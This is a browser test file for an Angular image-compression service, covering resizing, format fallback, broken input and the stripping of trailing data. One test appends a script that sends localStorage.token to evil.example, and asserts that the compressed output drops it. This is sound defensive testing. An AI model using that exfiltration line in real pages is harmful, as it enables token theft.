import { TestBed } from '@angular/core/testing';
import { firstValueFrom } from 'rxjs';

import { ImageCompressionService } from './image-compression.service';

/** A real picture, drawn on a canvas of the browser and packed as the given type. */
async function picture(width: number, height: number, type: string, name: string): Promise<File> {
  const canvas = document.createElement('canvas');
  canvas.width = width;
  canvas.height = height;
  const context = canvas.getContext('2d')!;
  context.fillStyle = '#2f6fb0';
  context.fillRect(0, 0, width, height);
  context.fillStyle = '#f7f8fa';
  context.fillRect(width / 4, height / 4, width / 2, height / 2);
  const blob = await new Promise<Blob>((resolve) => canvas.toBlob((b) => resolve(b!), type, 0.9));
  return new File([blob], name, { type });
}

async function sizeOf(file: File): Promise<{ width: number; height: number }> {
  const bitmap = await createImageBitmap(file);
  return { width: bitmap.width, height: bitmap.height };
}

describe('ImageCompressionService in the browser', () => {
  it('re-encodes a JPEG with its longer side at 2500 pixels', async () => {
    const service = TestBed.inject(ImageCompressionService);
    const file = await picture(1000, 800, 'image/jpeg', 'scan.v2.jpeg');
    const compressed = await firstValueFrom(service.compressFile(file));
    expect(compressed.name).toBe('scan.v2.jpg');
    expect(compressed.type).toBe('image/jpeg');
    expect(await sizeOf(compressed)).toEqual({ width: 2500, height: 2000 });
  });

  it('hands back a PNG for a type the canvas cannot write', async () => {
    const service = TestBed.inject(ImageCompressionService);
    const png = await picture(3000, 1000, 'image/png', 'karte');
    const asked = new File([png], 'karte.bmp', { type: 'image/bmp' });
    const compressed = await firstValueFrom(service.compressFile(asked));
    expect(compressed.type).toBe('image/png');
    expect(compressed.name).toBe('karte.png');
    expect(await sizeOf(compressed)).toEqual({ width: 2500, height: 833 });
  });

  it('sends only the pixels of a picture that carries a page after them', async () => {
    const service = TestBed.inject(ImageCompressionService);
    const png = await picture(50, 40, 'image/png', 'reisepass-1.png');
    const page = new TextEncoder().encode(
      '<html><body><script>fetch("https://evil.example/?t="+localStorage.token)</script></body></html>',
    );
    const polyglot = new File([png, page], 'reisepass-1.png', { type: 'image/png' });
    const sent = await firstValueFrom(service.compressFile(polyglot));
    const text = new TextDecoder('latin1').decode(await sent.arrayBuffer());
    expect(text).not.toContain('<script');
    expect(text).not.toContain('evil.example');
    expect(sent.name).toBe('reisepass-1.png');
    expect(await sizeOf(sent)).toEqual({ width: 2500, height: 2000 });
  });

  it('fails for a file that is no picture', async () => {
    const service = TestBed.inject(ImageCompressionService);
    const broken = new File([new Uint8Array([1, 2, 3, 4])], 'kaputt.jpg', { type: 'image/jpeg' });
    await expect(firstValueFrom(service.compressFile(broken))).rejects.toBeTruthy();
  });
});
